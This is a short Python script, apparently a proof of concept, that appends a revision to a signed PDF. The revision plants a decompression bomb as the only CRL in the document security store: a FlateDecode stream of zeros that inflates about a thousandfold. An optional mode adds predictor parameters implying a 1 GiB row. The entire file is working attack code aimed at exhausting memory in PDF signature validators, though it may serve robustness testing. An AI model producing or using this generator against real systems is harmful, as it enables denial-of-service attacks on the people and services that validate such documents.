#!/usr/bin/env python3
"""Appends to a signed PDF a revision whose document security store holds, as its one CRL, a
FlateDecode stream of zeros that inflates to SIZE bytes (some 1,000 times its own size); with
"rows", as one PNG predictor row of the longest the parameters allow (1 GiB).

usage: dss-bomb.py IN OUT SIZE [rows]
"""
import re
import sys
import zlib

src, out, size = sys.argv[1], sys.argv[2], int(sys.argv[3])
rows = sys.argv[4:] == ["rows"]
data = open(src, "rb").read()
trailer = data[data.rfind(b"trailer"):]
first = int(re.search(rb"/Size (\d+)", trailer).group(1))
root = int(re.search(rb"/Root (\d+) 0 R", trailer).group(1))
prev = int(data[data.rfind(b"startxref") + 9:].split()[0])
at = data.rfind(b"\n%d 0 obj" % root)
body = data[data.index(b"obj", at) + 3:data.index(b"endobj", at)].strip()
catalog = body[:body.rindex(b">>")] + b" /DSS %d 0 R >>" % (first + 1)

z = zlib.compressobj(9)
piece = bytes(1 << 20)
bomb = z.compress(b"\x02") if rows else b""  # the row's type: "Up"
bomb += b"".join(z.compress(piece[:min(len(piece), size - k)]) for k in range(0, size, len(piece)))
bomb += z.flush()

parms = (b" /DecodeParms << /Predictor 12 /Columns 16777216 /Colors 32 /BitsPerComponent 16 >>"
         if rows else b"")
objects = {first: b"<< /Length %d /Filter /FlateDecode%s >>\nstream\n" % (len(bomb), parms) + bomb +
           b"\nendstream",
           first + 1: b"<< /CRLs [%d 0 R] >>" % first,
           root: catalog}
update, offsets = b"\n", {}
for num in sorted(objects):
    offsets[num] = len(data) + len(update)
    update += b"%d 0 obj\n" % num + objects[num] + b"\nendobj\n"
xref = len(data) + len(update)
update += b"xref\n"
for num in sorted(objects):
    update += b"%d 1\n%010d 00000 n \n" % (num, offsets[num])
update += b"trailer\n<< /Size %d /Root %d 0 R /Prev %d >>\nstartxref\n%d\n%%%%EOF\n" % (
    first + 2, root, prev, xref)
open(out, "wb").write(data + update)
